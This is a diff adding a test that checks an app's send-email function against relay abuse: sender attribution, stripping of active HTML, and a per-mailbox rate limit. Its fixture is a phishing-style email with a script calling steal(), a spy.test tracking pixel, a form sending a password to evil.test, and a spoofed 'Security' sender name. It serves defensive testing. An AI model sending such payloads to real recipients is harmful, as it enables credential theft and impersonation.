@@ -289,6 +289,70 @@ test("send-email is no relay: only addresses a feature names, and a limit per ac
   });
 });
 
+test("send-email names its real sender, carries no active content and limits what one mailbox gets", async () => {
+  // Anyone may grant a permission on their own artist to any address, and so mail it.
+  const victim = `relay-target-${runId}@example.com`;
+  const second = await signedInUser("abuse-relay");
+  for (const who of [stranger, second])
+    assert.equal(
+      (
+        await svc.from("artist_permissions").insert({
+          user_email: victim,
+          artist_name: `Relay ${who.email}`,
+          assigned_by_email: who.email,
+        })
+      ).error,
+      null,
+    );
+  const mail = (who, extra = {}) =>
+    who.client.functions.invoke("send-email", {
+      body: {
+        to: victim,
+        subject: `Security notice ${runId}`,
+        body: "Please sign in again.",
+        html:
+          '<p style="background:url(https://spy.test/bg)">Please sign in again.</p>' +
+          '<script>steal()</script><img src="https://spy.test/pixel.gif">' +
+          '<form action="https://evil.test/login"><input name="password"></form>' +
+          '<a href="https://help.test/x" onclick="steal()">Help</a>',
+        from_name: "Quelvar Security",
+        ...extra,
+      },
+    });
+  assert.equal((await mail(stranger)).error, null);
+  const [sent] = adminSql(
+    "select json_build_object('reply_to', reply_to, 'html', html, 'text', body_text)::text " +
+      "from public.email_outbox where to_address = :'to'",
+    { to: victim },
+  ).map((line) => JSON.parse(line));
+  assert.equal(sent.reply_to, stranger.email, "replies go to the real sender");
+  for (const part of [sent.html, sent.text])
+    assert.match(part, new RegExp(`Sent by .*${stranger.email}`));
+  for (const active of [
+    "<script",
+    "<img",
+    "<form",
+    "<input",
+    "spy.test",
+    "onclick",
+    "style=",
+  ])
+    assert.ok(!sent.html.includes(active), `${active} in ${sent.html}`);
+  assert.match(sent.html, /<a href="https:\/\/help.test\/x">Help<\/a>/);
+
+  // Ten mails an hour reach one mailbox, from all accounts together.
+  const answers = [];
+  for (const who of [...Array(9).fill(stranger), second]) {
+    const r = await mail(who);
+    answers.push(r.error ? (await failure(r)).status : 200);
+  }
+  assert.deepEqual(answers, [...Array(9).fill(200), 429]);
+  adminSql("delete from public.email_outbox where to_address = :'to';", {
+    to: victim,
+  });
+  await svc.from("artist_permissions").delete().eq("user_email", victim);
+});
+
 const submit = (email, name) =>
   anonClient().rpc("public_submit_venue", {
     p_kind: "new_venue",
